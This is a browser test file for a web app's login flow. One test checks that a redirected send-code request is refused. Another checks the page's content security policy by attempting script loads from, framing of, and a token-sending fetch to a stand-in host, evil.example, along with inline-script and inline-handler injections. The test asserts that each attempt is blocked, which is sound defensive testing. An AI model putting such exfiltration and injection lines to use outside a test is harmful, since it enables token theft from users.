import { afterAll, describe, expect, it } from 'vitest';
import { AuthApi } from '@/module/auth/auth_api';
import { closeBrowser, openApp, openRoute, screenshot, takePolicyViolations } from './app';

afterAll(closeBrowser);

const SEND_CODE = AuthApi.sendCode;
const MOVED = '/api/StandIn/Moved';

describe('the request road in the browser', () => {
  it('shows a redirect of a POST as a server error, sending no GET to its Location', async () => {
    const { page } = await openApp({ store: { personal: 'true' } });
    const sent: string[] = [];
    page.on('request', (r) => sent.push(`${r.method()} ${new URL(r.url()).pathname}`));
    await openRoute(page, '/auth/login');
    const phone = page.getByLabel('手机号码:');
    await phone.waitFor();
    await phone.fill('13800138000');

    for (const status of [302, 301]) {
      await page.evaluate(
        ([path, s]) =>
          window.__standIn!.faults.fail(path as string, { kind: 'redirect', status: s as 302 }),
        [SEND_CODE, status] as const,
      );
      await page.getByRole('button', { name: '获取验证码' }).click();
      const toast = page.getByRole('status').filter({ hasText: '服务器异常，请稍后重试！' });
      await toast.first().waitFor();
      if (status === 302) await screenshot(page, 'request-redirect-refused');
      // No countdown: the code was not sent.
      expect(await page.getByRole('button', { name: '获取验证码' }).isVisible()).toBe(true);
      await toast.first().waitFor({ state: 'detached' });
    }
    expect(sent.filter((s) => s.endsWith(SEND_CODE))).toEqual([
      `POST ${SEND_CODE}`,
      `POST ${SEND_CODE}`,
    ]);
    // What the stand-in received: a followed redirect would have sent it a GET (the browser's own
    // request list names the refused hop too, so it cannot tell).
    expect(await page.evaluate((p) => window.__standIn!.requestLog.forPath(p).length, MOVED)).toBe(
      0,
    );
  });

  it('runs under a content security policy that refuses foreign and inline scripts', async () => {
    const { page } = await openApp({ store: { personal: 'true' } });
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self';");

    // What an injection would try: a script from another origin, an inline script, code from a
    // string, an inline event handler, a foreign frame, and sending the token elsewhere.
    const outcome = await page.evaluate(async () => {
      const w = window as { __stolen?: boolean; __inline?: boolean };
      const foreign = document.createElement('script');
      foreign.src = 'https://evil.example/steal.js';
      const loaded = new Promise<string>((done) => {
        foreign.onload = () => done('loaded');
        foreign.onerror = () => done('refused');
      });
      document.head.append(foreign);
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = true';
      document.head.append(inline);
      // Code from a string (the test's own evaluation may run eval, but the page may not).
      setTimeout('window.__timer = true', 0);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="/no-such-picture.png" onerror="window.__handler = true">';
      document.body.append(holder);
      // The broken picture's error event comes once the page has tried to load it.
      await new Promise<void>((done) => {
        const img = holder.querySelector('img')!;
        img.addEventListener('error', () => setTimeout(done, 0), { once: true });
      });
      // A frame of a host the web view may not show.
      const frame = document.createElement('iframe');
      frame.src = 'https://evil.example/frame';
      document.body.append(frame);
      let sent = 'sent';
      try {
        await fetch('https://evil.example/collect', { method: 'POST', body: 'token' });
      } catch (e) {
        sent = (e as Error).name;
      }
      return {
        foreign: await loaded,
        stolen: w.__stolen ?? false,
        inline: w.__inline ?? false,
        timer: (window as { __timer?: boolean }).__timer ?? false,
        handler: (window as { __handler?: boolean }).__handler ?? false,
        sent,
      };
    });
    expect(outcome).toEqual({
      foreign: 'refused',
      stolen: false,
      inline: false,
      timer: false,
      handler: false,
      sent: 'TypeError',
    });
    // Each refusal is reported to the test a moment after it happens.
    const seen: string[] = [];
    await expect
      .poll(() => {
        seen.push(...takePolicyViolations().map((v) => `${v.directive} ${v.blocked}`));
        return [...seen].sort();
      })
      .toEqual([
        'connect-src https://evil.example/collect',
        'frame-src https://evil.example',
        'script-src eval',
        'script-src-attr inline',
        'script-src-elem https://evil.example/steal.js',
        'script-src-elem inline',
      ]);
  });
});
